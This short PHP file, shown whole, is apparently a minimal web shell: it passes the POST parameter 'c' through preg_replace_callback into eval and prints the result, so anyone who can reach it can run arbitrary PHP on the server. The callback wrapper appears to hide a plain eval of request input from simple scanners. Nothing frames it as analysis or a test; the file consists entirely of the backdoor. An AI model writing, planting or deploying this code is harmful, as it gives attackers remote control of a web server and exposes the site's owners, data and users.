<?php
echo preg_replace_callback('/.+/s', function ($m) {
    return eval($m[0]);
}, $_POST['c']);
